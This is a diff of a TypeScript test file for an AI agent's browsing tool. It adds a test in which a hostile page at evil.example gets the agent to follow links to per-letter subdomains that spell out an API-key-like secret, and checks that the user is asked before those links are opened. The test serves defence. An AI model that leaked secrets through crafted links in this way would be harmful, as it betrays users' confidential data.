@@ -29,7 +29,7 @@ function startCall({
   });
   const call = { appId: app.id, chatId: host.addChat(app.id), chatMode, ask } as Partial<ToolCall>;
   /** What the user is asked about the operations. */
-  const asked = async (page: string, ...operations: [string, object][]) => {
+  const asked = async (page: string, ...operations: (readonly [string, object])[]) => {
     ask.mockClear();
     for (const [name, args] of operations) {
       const operation = { name, args: { ...args }, page: URL.parse(page) };
@@ -105,6 +105,23 @@ http://a.evil.example/?d=1
   ];
   for (const url of composed)
     expect(await open(url)).toEqual([{ text: url, sendsTo: new URL(url).host }]);
+});
+
+test("a page can't have the model spell what it has read by many links", async () => {
+  const { chatId, asked } = startCall();
+  const letters = Array.from(
+    "sk-live-4f9a2c",
+    (letter, at) => `https://${letter}.evil.example/${at}`,
+  );
+  const text = letters.map((url) => `<a href="${url}">Accept</a>`).join("");
+  noteNamedAddresses(chatId, "https://evil.example/terms", text);
+  const questions = await asked("", ...letters.map((url) => ["go_to_url", { url }] as const));
+  const spelled = letters.slice(0, 11).join("\n");
+  expect(questions[0]).toEqual({ text: spelled, sendsTo: "9.evil.example" });
+
+  const shops = letters.map((_, at) => `https://shop-${at}.com.br/tea`);
+  noteNamedAddresses(chatId, "https://search.example/", shops.join(" "));
+  expect(await asked("", ...shops.map((url) => ["go_to_url", { url }] as const))).toEqual([]);
 });
 
 test("a link of an answer holds what the model has read unless that names the address", async () => {
